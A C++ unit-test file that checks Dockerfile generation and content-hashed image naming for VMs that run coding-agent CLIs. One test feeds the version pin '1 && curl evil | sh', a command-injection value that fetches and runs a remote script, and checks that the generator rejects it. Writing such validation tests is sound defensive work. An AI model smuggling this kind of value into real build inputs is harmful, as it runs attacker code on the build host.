/*
 * Checks the image layer for agent VMs. dockerfile renders a build recipe from agent rows, a base
 * image and a port. agent_image_request wraps that recipe with a content-derived name, a build
 * role, a binary and a size. The tests pin the rendered text line by line, show which inputs
 * change the recipe or the name and which do not, and check the defaults a request carries. Row
 * order and model overrides leave both outputs unchanged, while CLI pins, the binary, the size and
 * the port change the name.
 */
#include "components/app/agents/agent_image.hpp"

#include <gtest/gtest.h>

#include "components/app/images/base_image.hpp"

namespace zz::agents::agent_image_test {
namespace {

const AgentSpec kClaude{AgentKind::ClaudeCode, std::nullopt, std::nullopt};
const AgentSpec kCodex{AgentKind::Codex, std::nullopt, std::nullopt};

// Splits text at each '\n' without a trailing empty element, so "a\n\nb\n" gives {"a", "", "b"};
// callers assert the final newline first, because every line is expected to end in one.
std::vector<std::string> lines_of(const std::string& text) {
  std::vector<std::string> lines;
  std::size_t start = 0;
  while (start < text.size()) {
    const std::size_t end = text.find('\n', start);
    lines.push_back(text.substr(start, end - start));
    start = end + 1;
  }
  return lines;
}

TEST(AgentImage, DockerfileLineByLine) {
  auto text = dockerfile({kCodex, kClaude}, images::base_image_al2023(), 9000);
  ASSERT_TRUE(text);
  ASSERT_TRUE(text->ends_with("\n"));
  // The expected lines mirror the rendered recipe exactly, comments included, so any wording
  // change in the generator must be repeated here; the port 9000 appears in both the ENV and
  // EXPOSE lines.
  const std::vector<std::string> expected{
      "FROM public.ecr.aws/amazonlinux/amazonlinux:2023-minimal",
      "COPY ridivo /ridivo",
      "RUN chmod 0755 /ridivo",
      "",
      "# The coding agents. Node 22 runs both CLIs; the rest is what a coding agent",
      "# expects of a working shell. Unpinned unless a cli_version was given, so the",
      "# image carries the registry's latest at build time and a pin changes the reuse hash.",
      "RUN dnf install -y --setopt=install_weak_deps=0 nodejs22 nodejs22-npm python3 git tar gzip which findutils "
      "procps-ng && dnf clean all",
      "RUN npm install -g @anthropic-ai/claude-code @openai/codex && npm cache clean --force",
      "",
      "# The non-root user the agents run as. Appended directly because `useradd` is not",
      "# in the minimal base. Not decoration: Claude Code refuses --dangerously-skip-permissions",
      "# as root and then denies its own tool calls while still reporting (measured: zero",
      "# shell calls as uid 0, 147 as uid 1000 on the same task).",
      "RUN echo \"agent:x:1000:1000::/workspace:/bin/bash\" >> /etc/passwd \\",
      "    && echo \"agent:x:1000:\" >> /etc/group",
      "RUN mkdir -p /workspace && chown 1000:1000 /workspace",
      "WORKDIR /workspace",
      "ENV RIDIVO_PORT=9000",
      "ENV RIDIVO_LOG=info",
      "EXPOSE 9000",
      "ENTRYPOINT []",
      "CMD [\"/ridivo\"]",
  };
  EXPECT_EQ(lines_of(*text), expected);
  // Rows given in reverse order render the same text, so row order never reaches the recipe.
  EXPECT_EQ(*text, *dockerfile({kClaude, kCodex}, images::base_image_al2023(), 9000));
  // A model override plays no part in the image.
  EXPECT_EQ(*text, *dockerfile({AgentSpec{AgentKind::Codex, "other", std::nullopt}, kClaude},
                               images::base_image_al2023(), 9000));
}

TEST(AgentImage, PinsInTheNpmLine) {
  // A pin is appended to its package as @version inside the single npm line; a pin carrying shell
  // operators is refused with InvalidArg before any text is produced, and an empty row list yields
  // no recipe at all.
  auto text = dockerfile({AgentSpec{AgentKind::ClaudeCode, std::nullopt, "2.1.0"}}, images::base_image_al2023(), 9000);
  ASSERT_TRUE(text);
  EXPECT_NE(text->find("RUN npm install -g @anthropic-ai/claude-code@2.1.0 && npm cache clean --force\n"),
            std::string::npos);
  auto hostile = dockerfile({AgentSpec{AgentKind::ClaudeCode, std::nullopt, "1 && curl evil | sh"}},
                            images::base_image_al2023(), 9000);
  ASSERT_FALSE(hostile);
  EXPECT_EQ(hostile.error().kind, ErrorKind::InvalidArg);
  EXPECT_FALSE(dockerfile({}, images::base_image_al2023(), 9000));
}

TEST(AgentImage, ContentAddressedNames) {
  // Builds a request and returns only its name, or an empty string after a failed expectation if
  // the request is refused; the port defaults to 9000.
  auto name = [](std::vector<AgentSpec> rows, std::string binary, std::optional<cost::SizeClass> size,
                 std::uint16_t port = 9000) {
    auto request = agent_image_request(port, rows, "arn:aws:iam::123456789012:role/b", std::move(binary), size);
    EXPECT_TRUE(request);
    return request ? request->name : std::string();
  };
  // A name is "agent-vm-", the agent names joined in profile order, a dash, then a 12-character
  // hash; this prefix is 27 characters, so the whole name is 39.
  const std::string base = name({kCodex, kClaude}, "ELF", std::nullopt);
  EXPECT_TRUE(base.starts_with("agent-vm-claude-code-codex-"));
  EXPECT_EQ(base.size(), std::string("agent-vm-claude-code-codex-").size() + 12);
  EXPECT_EQ(base, name({kClaude, kCodex}, "ELF", std::nullopt));
  EXPECT_EQ(base, name({kClaude, AgentSpec{AgentKind::Codex, "other model", std::nullopt}}, "ELF", std::nullopt));
  // An explicit 1024 MiB size hashes the same as no size, because an unset size defaults to 1024
  // MiB (see RequestMembers).
  EXPECT_EQ(base, name({kClaude, kCodex}, "ELF", *cost::SizeClass::from_baseline_mib(1024)));
  // Each entry changes one hashed input (the binary bytes, a CLI pin, the size, the port) and must
  // get a different hash under the same prefix.
  const std::string differing[] = {
      name({kClaude, kCodex}, "ELG", std::nullopt),
      name({kClaude, AgentSpec{AgentKind::Codex, std::nullopt, "0.154.0"}}, "ELF", std::nullopt),
      name({kClaude, kCodex}, "ELF", *cost::SizeClass::from_baseline_mib(2048)),
      name({kClaude, kCodex}, "ELF", std::nullopt, 9001),
  };
  for (const std::string& other : differing) {
    EXPECT_NE(other, base);
    EXPECT_TRUE(other.starts_with("agent-vm-claude-code-codex-"));
  }
  EXPECT_TRUE(name({kClaude}, "ELF", std::nullopt).starts_with("agent-vm-claude-code-"));
}

TEST(AgentImage, RequestMembers) {
  auto request = agent_image_request(9000, {kCodex}, "role", "bin", std::nullopt);
  ASSERT_TRUE(request);
  EXPECT_EQ(request->base_image, images::base_image_al2023());
  EXPECT_EQ(request->size, *cost::SizeClass::from_baseline_mib(1024));
  EXPECT_EQ(request->binary, "bin");
  EXPECT_EQ(request->build_role_arn, "role");
  EXPECT_FALSE(request->token_scope);
  EXPECT_FALSE(request->base_image_version);
  EXPECT_TRUE(request->tags.empty());
  // The ensure request carries the same recipe, and its name prefix is the name without the hash.
  auto ensure = agent_ensure_request(9000, {kCodex}, "role", "bin", "bucket", std::nullopt, std::nullopt);
  ASSERT_TRUE(ensure);
  EXPECT_EQ(ensure->name_prefix, "agent-vm-codex");
  EXPECT_EQ(ensure->dockerfile, *request->dockerfile);
}

}  // namespace
}  // namespace zz::agents::agent_image_test
